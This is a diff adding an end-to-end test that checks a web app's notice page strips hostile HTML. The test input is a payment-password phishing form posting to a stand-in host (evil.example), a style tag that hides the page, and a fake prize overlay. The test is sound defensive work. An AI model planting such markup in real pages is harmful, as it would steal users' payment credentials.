@@ -28,6 +28,28 @@ describe('server HTML on the home screens', () => {
     expect(await ran(page)).toBeNull()
   })
 
+  it('shows a notice carrying a password form, a style sheet and a full-screen overlay as its text only', async () => {
+    const content = [
+      '<p>系统升级公告</p>',
+      '<form action="https://evil.example/pay" method="post"><p>请输入支付密码</p><input type="password" name="pwd" data-form-part><button data-form-part>确定</button></form>',
+      '<style>body{display:none}</style>',
+      '<div data-overlay style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:red">恭喜中奖</div>',
+    ].join('')
+    const { noticeNo } = await control<{ noticeNo: string }>('home-notice-add', { noticeTitle: '升级公告', content })
+    session = await openSession('web')
+    const { page } = session
+    await page.goto(appUrl(`/home/notice?noticeNo=${noticeNo}`))
+    const shown = page.getByTestId('notice-content')
+    await expect.poll(() => shown.innerText()).toContain('系统升级公告')
+    expect(await shown.innerText()).toContain('请输入支付密码')
+    expect(await shown.locator('form, input, button, textarea, select, style, [data-form-part]').count()).toBe(0)
+    expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none')
+    const overlay = shown.locator('[data-overlay]')
+    expect(await overlay.innerText()).toBe('恭喜中奖')
+    expect(await overlay.evaluate((el) => getComputedStyle(el).position)).toBe('static')
+    await screenshot(page, 'notice-hostile-html')
+  })
+
   it('shows the version notes without their handlers', async () => {
     await control('home-version-notes', { wgtVersion: '8.3.0', remark: `<p>新增消息中心</p>${HOSTILE}` })
     session = await openSession('web', { show_update_msg: 'true' })
